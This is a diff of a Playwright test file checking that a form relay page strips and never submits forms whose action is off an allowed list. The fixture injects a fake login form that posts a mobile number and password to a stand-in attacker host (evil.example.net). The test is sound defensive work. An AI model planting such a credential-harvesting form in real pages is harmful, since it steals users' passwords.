@@ -115,12 +115,31 @@ test.describe('form relay page', () => {
     await expect.poll(() => posts).toEqual(['orderNo=R20270101001&amount=100.00'])
   })
 
-  test('a form whose action is off the list is not sent', async ({ page, service }) => {
+  test('a form whose action is off the list shows its text and nothing that sends', async ({ page, service }) => {
+    const posts = await watchRelay(page)
+    await service.override('appServiceHome/applyForm', {
+      body: success({
+        html:
+          '<p>请登录</p><form action="https://evil.example.net/c" method="post"><input name="mobile"><input type="password" name="pwd">' +
+          '<button id="sp" type="submit">提交</button></form>',
+      }),
+    })
+    await page.goto('./#/apply?type=2')
+    await expect(page.locator('.apply')).toContainText('请登录提交')
+    await expect(page.locator('.apply :is(form, input, button, select, textarea)')).toHaveCount(0)
+    await page.getByText('请登录提交').click()
+    await page.keyboard.press('Enter')
+    await service.quiet()
+    expect(posts).toEqual([])
+    await expect(page).toHaveURL(/#\/apply\?type=2$/)
+  })
+
+  test('the seeded off-list form is not sent either', async ({ page, service }) => {
     const posts = await watchRelay(page)
     await page.goto('./#/apply?type=2&id=offlist')
     await service.waitFor('appServiceHome/applyForm')
-    await expect(page.locator('.apply form')).toBeAttached()
     await service.quiet()
+    await expect(page.locator('.apply form')).toHaveCount(0)
     expect(posts).toEqual([])
   })
 
